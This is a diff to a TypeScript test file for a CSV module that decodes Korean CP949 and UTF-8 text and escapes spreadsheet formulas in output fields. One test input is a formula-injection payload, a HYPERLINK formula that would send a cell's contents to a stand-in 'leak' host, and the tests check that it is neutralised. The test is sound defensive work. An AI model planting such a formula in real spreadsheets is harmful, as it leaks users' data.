@@ -1,6 +1,6 @@
 import iconv from 'iconv-lite';
 import { describe, expect, it } from 'vitest';
-import { csvText, decodeText, parseCsv } from './csv.ts';
+import { csvField, csvText, decodeText, parseCsv } from './csv.ts';
 
 // 똠 and 햏 are CP949's own syllables, outside strict EUC-KR.
 const KOREAN = '이름,회사\n홍길동,똠방각하 햏상사\n';
@@ -12,6 +12,47 @@ describe('decodeText', () => {
     ['CP949, as Korean spreadsheet programs save CSV', iconv.encode(KOREAN, 'cp949'), 'cp949'],
   ] as const)('%s', (_name, bytes, encoding) => {
     expect(decodeText(bytes)).toEqual({ text: KOREAN, encoding });
+  });
+
+  // A stray bad byte leaves the file in its own encoding, that byte unreadable in its row.
+  it.each([
+    [
+      'UTF-8 with a sequence cut short',
+      Buffer.concat([Buffer.from(`${KOREAN}이`), Buffer.from([0xec, 0x84]), Buffer.from('연\n')]),
+      'utf-8',
+    ],
+    [
+      'CP949 with a lead byte and no trail',
+      Buffer.concat([iconv.encode(`${KOREAN}김`, 'cp949'), Buffer.from([0xb1, 0x20]), iconv.encode('준\n', 'cp949')]),
+      'cp949',
+    ],
+  ] as const)('%s', (_name, bytes, encoding) => {
+    const { text, encoding: read } = decodeText(bytes);
+    expect(read).toBe(encoding);
+    expect(text.startsWith(KOREAN)).toBe(true);
+    expect(text.slice(KOREAN.length)).toMatch(/^[이김]\uFFFD ?[연준]\n$/);
+  });
+});
+
+describe('csvField', () => {
+  it.each([
+    ['a name as it is', '김민준', '김민준'],
+    ['a formula, made text', '=1+2', "'=1+2"],
+    [
+      'a link that sends a cell away, made text and quoted',
+      '=HYPERLINK("https://x/leak?"&C6,"보기")',
+      `"'=HYPERLINK(""https://x/leak?""&C6,""보기"")"`,
+    ],
+    ['a plus', '+82 10', "'+82 10"],
+    ['a minus in a text', '-3000', "'-3000"],
+    ['an at', '@SUM(A1)', "'@SUM(A1)"],
+    ['a tab', '\t=1', "'\t=1"],
+    ['a carriage return, quoted', '\r=1', `"'\r=1"`],
+    ['an equals sign inside', '1=1', '1=1'],
+    ['an amount below zero, a figure', -3000, '-3000'],
+    ['an amount', 12000, '12000'],
+  ] as const)('%s', (_name, value, field) => {
+    expect(csvField(value)).toBe(field);
   });
 });
 
